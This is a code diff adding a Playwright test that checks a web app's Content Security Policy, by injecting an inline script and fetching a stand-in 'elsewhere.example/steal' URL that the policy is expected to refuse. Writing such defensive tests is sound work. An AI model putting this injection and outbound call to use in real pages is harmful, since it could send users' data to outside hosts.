@@ -42,3 +42,27 @@ test('requests carry the app language as "Accept-Language"', async ({ page }) =>
     page.getByText('Kod sambungan ini tidak sah. Semak semula atau minta kod baharu.'),
   ).toBeVisible();
 });
+
+test('the page runs under its content policy: no inline script, no calls to other sites', async ({
+  page,
+}) => {
+  const violations: string[] = [];
+  page.on('console', (msg) => {
+    if (msg.type() === 'error' && msg.text().includes('Content Security Policy')) violations.push(msg.text());
+  });
+  await page.goto('/');
+  await expect(page.getByTestId('connect')).toBeVisible();
+  // The app itself, its styles and its QR reader need nothing the policy refuses.
+  expect(violations).toEqual([]);
+  const outcome = await page.evaluate(async () => {
+    const refused: string[] = [];
+    document.addEventListener('securitypolicyviolation', (e) => refused.push(e.effectiveDirective));
+    const script = document.createElement('script');
+    script.textContent = 'window.__injected = true';
+    document.head.append(script);
+    await fetch('https://elsewhere.example/steal').catch(() => null);
+    await new Promise((resolve) => setTimeout(resolve, 100));
+    return { injected: (window as { __injected?: boolean }).__injected === true, refused: refused.sort() };
+  });
+  expect(outcome).toEqual({ injected: false, refused: ['connect-src', 'script-src-elem'] });
+});
